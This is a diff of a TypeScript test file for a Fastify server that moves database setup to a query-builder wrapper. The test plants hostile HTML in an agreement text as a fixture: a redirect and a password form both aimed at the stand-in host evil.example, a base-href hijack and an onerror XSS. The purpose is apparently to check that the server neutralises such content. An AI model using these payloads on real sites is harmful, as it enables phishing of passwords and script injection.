@@ -6,6 +6,7 @@ import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { FastifyInstance } from 'fastify';
 import { buildServer } from '../server';
 import { openDb } from '../db';
+import { wrapSqlite } from '../db/open';
 import { testConfig } from './config';
 import { seedTexts } from '../db/seed';
 
@@ -23,13 +24,19 @@ beforeAll(async () => {
   writeFileSync(join(dir, 'static', 'images', 'tabbar', 'home.png'), 'png');
   mkdirSync(join(dir, '.vite'));
   writeFileSync(join(dir, '.vite', 'manifest.json'), '{"src/main.ts":{}}');
-  const db = openDb(':memory:');
-  seedTexts(db);
+  const database = wrapSqlite(openDb(':memory:'));
+  await seedTexts(database.k);
   // an operator's text with what a page must never do
-  db.prepare("UPDATE texts SET content = ? WHERE kind = 'agreement' AND type = 2").run(
-    '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>第一条</p><form action="https://evil.example"><input name="pwd"></form><base href="https://evil.example/"><img src=x onerror=alert(1)>',
-  );
-  app = await buildServer({ config: testConfig({ distDir: dir }), db, logger: false });
+  await database.k
+    .updateTable('texts')
+    .set({
+      content:
+        '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>第一条</p><form action="https://evil.example"><input name="pwd"></form><base href="https://evil.example/"><img src=x onerror=alert(1)>',
+    })
+    .where('kind', '=', 'agreement')
+    .where('type', '=', 2)
+    .execute();
+  app = await buildServer({ config: testConfig({ distDir: dir }), database, logger: false });
 });
 afterAll(async () => {
   await app.close();
